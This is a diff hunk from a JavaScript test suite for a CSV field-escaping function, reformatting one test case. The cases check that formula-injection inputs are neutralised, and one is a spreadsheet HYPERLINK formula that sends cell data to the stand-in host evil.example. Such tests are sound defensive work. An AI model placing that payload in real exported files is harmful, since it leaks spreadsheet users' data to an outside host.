@@ -20,7 +20,10 @@ describe('_escapeCSVField', () => {
     ['@SUM(A1)', '"\'@SUM(A1)"'],
     ['\tlead', '"\'\tlead"'],
     ['\rlead', '"\'\rlead"'],
-    ['=HYPERLINK("http://evil.example/?d="&B2,"Open")', '"\'=HYPERLINK(""http://evil.example/?d=""&B2,""Open"")"'],
+    [
+      '=HYPERLINK("http://evil.example/?d="&B2,"Open")',
+      '"\'=HYPERLINK(""http://evil.example/?d=""&B2,""Open"")"',
+    ],
     ['a=b', 'a=b'],
     ["'quoted", "'quoted"],
   ])('%j is written as %j', (field, written) => {
